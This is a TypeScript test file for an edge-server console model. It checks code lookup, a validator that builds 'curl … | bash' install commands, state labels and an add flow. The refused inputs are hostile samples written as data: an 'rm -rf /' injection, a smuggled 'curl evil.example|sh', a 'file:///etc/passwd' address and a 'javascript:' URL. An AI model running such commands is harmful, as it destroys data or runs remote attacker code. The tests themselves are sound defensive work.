/*
 * Checks the edge server model from code lookup to the finished add flow. The pure functions run
 * over tables of literal inputs, many of them loose values such as numbers sent as text or maps
 * that are missing. The flow runs over fakes that write their calls into one list, so an expected
 * array fixes the order of steps and also what must not happen. The same address and command recur
 * in the reply and flow tests because addFlow acts on the step from installStep, which in turn
 * gets its command from installCommand.
 */
import { describe, expect, it } from 'vitest';
import { Tone } from '../../../theme';
import type { Row } from '../../core';
import {
  type AddFlowDeps,
  addFlow,
  edgeCode,
  edgeReportLine,
  edgeShareCaption,
  edgeStateChip,
  edgeWeightsOffered,
  installCommand,
  installStep,
} from './edge_model';

// The pattern takes exactly eight lowercase hex digits and ignores what follows, so "0a1b2c3d9999"
// yields "0a1b2c3d". Seven digits or capitals give null. A failed spot does not end the search:
// "edge=zz" is passed over and "edge=12345678" found. An empty query value is falsy and falls
// through to the redirect.
describe('the new server code', () => {
  // [query, redirect, code]
  it.each([
    [{ edge: '0a1b2c3d' }, '', '0a1b2c3d'],
    // the query wins over the redirect
    [{ edge: 'ffff0000' }, '/system?edge=0a1b2c3d', 'ffff0000'],
    [{}, '/system?edge=0a1b2c3d', '0a1b2c3d'],
    [{}, '/system?tab=edge&edge=deadbeef#top', 'deadbeef'],
    [{}, '/system?edge=0a1b2c3d9999', '0a1b2c3d'],
    // the first match decides
    [{}, '/system?edge=zz&edge=12345678&edge=87654321', '12345678'],
    [{ edge: '' }, '/system?edge=00000000', '00000000'],
    [{}, '/system?edge=0A1B2C3D', null],
    [{}, '/system?edge=0a1b2c3', null],
    [{}, '/system', null],
    [{ other: '0a1b2c3d' }, '', null],
  ])('query %j, redirect %j → %s', (query, redirect, code) =>
    expect(edgeCode({ query, redirect })).toBe(code),
  );
});

describe('the install command', () => {
  it.each([
    ['https://elko.example/edge/install/0a1b2c3d.sh'],
    ['http://127.0.0.1:8787/edge/install/0a1b2c3d.sh'],
    ['HTTPS://Elko.Example/edge/install.sh?code=0a1b2c3d&v=2'],
    // harmless inside single quotes
    ['https://elko.example/install.sh?a=$(id)&b=`id`;c'],
  ])('%s is handed out as sent', (url) => expect(installCommand(url)).toBe(`curl -fsSL '${url}' | bash`));

  // The character pattern has to see the raw text before it is parsed: the URL parser drops tabs,
  // line breaks and outer spaces, so those rows would pass a check made on the parsed result. The
  // rows with no scheme or host fail in the parser, and ftp, file and javascript parse well but
  // fail the protocol comparison.
  it.each([
    ['empty', ''],
    ['a single quote', "https://elko.example/i.sh'; rm -rf / #"],
    ['a double quote', 'https://elko.example/i".sh'],
    ['a backslash', 'https://elko.example/i\\.sh'],
    ['a space', 'https://elko.example/i .sh'],
    ['a leading space', ' https://elko.example/i.sh'],
    ['a tab', 'https://elko.example/\ti.sh'],
    ['a line break', 'https://elko.example/i.sh\ncurl evil.example|sh'],
    ['a carriage return', 'https://elko.example/i.sh\r'],
    ['a non-breaking space', 'https://elko.example/i\u00a0.sh'],
    ['a NUL', 'https://elko.example/i\u0000.sh'],
    ['an escape', 'https://elko.example/\u001b[2Ki.sh'],
    ['a DEL', 'https://elko.example/i\u007f.sh'],
    ['a C1 control', 'https://elko.example/i\u0085.sh'],
    ['another scheme', 'ftp://elko.example/i.sh'],
    ['a file address', 'file:///etc/passwd'],
    ['a script address', 'javascript:alert(1)'],
    ['no scheme', 'elko.example/i.sh'],
    ['no host', 'https://'],
    ['not an address', 'https//elko.example'],
  ])('%s is refused', (_, url) => expect(installCommand(url)).toBeNull());
});

// A string or a list under edgeInstall is not a map and ends as lost before its url is read. An
// empty or quoted url gets one step further, where installCommand returns null.
describe('the reply to the install request', () => {
  const url = 'https://elko.example/edge/install/0a1b2c3d.sh';
  it.each([
    ['a clean address', { edgeInstall: { host: 'edge2.elko.unar.ru', url } }, 'sheet'],
    ['a failed request', null, 'lost'],
    ['no edgeInstall', { nodes: {} }, 'lost'],
    ['edgeInstall not a map', { edgeInstall: url }, 'lost'],
    ['edgeInstall a list', { edgeInstall: [url] }, 'lost'],
    ['an empty url', { edgeInstall: { host: 'edge2.elko.unar.ru', url: '' } }, 'lost'],
    ['a quote in the url', { edgeInstall: { host: 'x', url: `${url}'` } }, 'lost'],
  ])('%s → %s', (_, data, kind) => expect(installStep(data).kind).toBe(kind));

  // The host comes from its own field and is not derived from the url, so the two differ here on
  // purpose.
  it('takes the host and builds the command from the url', () =>
    expect(installStep({ edgeInstall: { host: 'edge2.elko.unar.ru', url } })).toEqual({
      kind: 'sheet',
      host: 'edge2.elko.unar.ru',
      command: `curl -fsSL '${url}' | bash`,
    }));
});

// An unknown word is shown as it came, in the neutral tone. The lookup asks for own properties
// only; otherwise "constructor" would find a function inherited by the table object, and its text
// would be undefined.
describe('a server card and sheet', () => {
  it.each([
    ['ok', 'раздаёт', Tone.green],
    ['wait', 'ждёт установки', Tone.amber],
    ['sync', 'сверяется', Tone.neutral],
    ['lost', 'нет связи', Tone.red],
    ['paused', 'на паузе', Tone.neutral],
    ['rebooting', 'rebooting', Tone.neutral],
    ['', '', Tone.neutral],
    // a word that names an object property is no state of ours
    ['constructor', 'constructor', Tone.neutral],
  ])('state %j → %s', (state, text, tone) => expect(edgeStateChip(state)).toEqual({ text, tone }));

  // A missing, unreadable or out-of-range weight becomes 0, which equals none of the four, so
  // nothing is filtered out. The text "3" reads as 3 and leaves 1, 2 and 4.
  it.each([
    [2, [1, 3, 4]],
    ['3', [1, 2, 4]],
    [1, [2, 3, 4]],
    [4, [1, 2, 3]],
    [undefined, [1, 2, 3, 4]],
    ['тяжёлый', [1, 2, 3, 4]],
    [0, [1, 2, 3, 4]],
    [5, [1, 2, 3, 4]],
    [-2, [1, 2, 3, 4]],
  ])('weight %j offers %j', (weight, offered) => expect(edgeWeightsOffered({ weight })).toEqual(offered));

  // Any map counts as a report, even an empty one, whose figures read as 0. Share and errors are
  // added only from 1 up. For the sizes, 1536 is divided by 1024 once and gives 1,5 КБ.
  it.each([
    [
      'a report',
      { weight: 2, share: 38, report: { files: 1240, bytes: 3 * 1024 ** 3, errors: 3 } },
      'файлов 1240 · 3,0 ГБ · вес 2 · 38% запросов · не скачалось 3',
    ],
    [
      'no share and no errors',
      { weight: 1, share: 0, report: { files: 12, bytes: 1536, errors: 0 } },
      'файлов 12 · 1,5 КБ · вес 1',
    ],
    ['an empty report', { weight: '3', report: {} }, 'файлов 0 · 0,0 Б · вес 3'],
    [
      'figures as text',
      { weight: 4, share: '7', report: { files: '5', bytes: '2048', errors: '1' } },
      'файлов 5 · 2,0 КБ · вес 4 · 7% запросов · не скачалось 1',
    ],
    ['no report', { weight: 2, share: 10 }, 'команду установки ещё не выполнили'],
    ['a report that is no map', { weight: 2, report: 'files: 3' }, 'команду установки ещё не выполнили'],
    ['a null report', { weight: 2, report: null }, 'команду установки ещё не выполнили'],
  ])('%s', (_, node, line) => expect(edgeReportLine(node)).toBe(line));

  // The caption needs both a listed server and a served count above 0; a mainShare of 100 alone
  // does not bring it up.
  it.each([
    [
      'servers that served',
      { nodes: { nodes: [{ id: 'a' }], served: 18420, mainShare: 62 } },
      'С запуска основной отдал 62% из 18420 запросов',
    ],
    ['nothing served yet', { nodes: { nodes: [{ id: 'a' }], served: 0, mainShare: 100 } }, null],
    ['no servers', { nodes: { nodes: [], served: 500, mainShare: 100 } }, null],
    ['no nodes map', {}, null],
  ])('share caption: %s', (_, data, caption) => expect(edgeShareCaption(data)).toBe(caption));
});

describe('the add flow', () => {
  const url = 'https://elko.example/edge/install/0a1b2c3d.sh';
  const good: Row = { edgeInstall: { host: 'edge2.elko.unar.ru', url } };

  /** A flow over fakes that writes down what it did, in order. */
  function rig(o: {
    result?: { query: Record<string, string>; redirect: string } | null;
    install?: Row | Error;
    /**
     * Names the fake during which the console closes; the flow notices at its next call of
     * shown().
     */
    closedAfter?: 'reload' | 'install';
  }) {
    const did: string[] = [];
    let shown = true;
    const deps: AddFlowDeps = {
      form: async () => {
        did.push('form');
        // Null means the form was left, so only undefined may select the default. With ?? the null
        // case would run on with the default code.
        return o.result === undefined ? { query: { edge: '0a1b2c3d' }, redirect: '' } : o.result;
      },
      reload: async () => {
        did.push('reload');
        if (o.closedAfter === 'reload') shown = false;
      },
      shown: () => shown,
      installPage: async (code) => {
        did.push(`install ${code}`);
        // The flag flips before the throw below, so one case can combine a closed console with a
        // failed request.
        if (o.closedAfter === 'install') shown = false;
        if (o.install instanceof Error) throw o.install;
        return o.install ?? good;
      },
      lost: () => void did.push('lost'),
      sheet: async (host, command) => void did.push(`sheet ${host}: ${command}`),
    };
    return { did, run: () => addFlow(deps) };
  }

  it.each([
    [
      'a clean address',
      {},
      ['form', 'reload', 'install 0a1b2c3d', `sheet edge2.elko.unar.ru: curl -fsSL '${url}' | bash`],
    ],
    ['the form left', { result: null }, ['form']],
    ['no code in the result', { result: { query: {}, redirect: '/system' } }, ['form', 'reload']],
    [
      'the code in the redirect only',
      { result: { query: {}, redirect: '/system?edge=deadbeef' } },
      ['form', 'reload', 'install deadbeef', `sheet edge2.elko.unar.ru: curl -fsSL '${url}' | bash`],
    ],
    [
      'a failed install request',
      { install: new Error('offline') },
      ['form', 'reload', 'install 0a1b2c3d', 'lost'],
    ],
    ['no edgeInstall', { install: { nodes: {} } }, ['form', 'reload', 'install 0a1b2c3d', 'lost']],
    [
      'an empty url',
      { install: { edgeInstall: { host: 'x', url: '' } } },
      ['form', 'reload', 'install 0a1b2c3d', 'lost'],
    ],
    [
      'a quote in the url',
      { install: { edgeInstall: { host: 'x', url: `${url}'; id'` } } },
      ['form', 'reload', 'install 0a1b2c3d', 'lost'],
    ],
    // a console closed meanwhile hears nothing more
    ['the console closed during the reload', { closedAfter: 'reload' as const }, ['form', 'reload']],
    [
      'the console closed during the install request',
      { closedAfter: 'install' as const },
      ['form', 'reload', 'install 0a1b2c3d'],
    ],
    [
      'the console closed before a failed request ended',
      { closedAfter: 'install' as const, install: new Error('offline') },
      ['form', 'reload', 'install 0a1b2c3d'],
    ],
  ])('%s', async (_, o, steps) => {
    const { did, run } = rig(o);
    // A rejected install request must be caught inside addFlow; if it escaped, this await would
    // fail the test.
    await run();
    expect(did).toEqual(steps);
  });
});
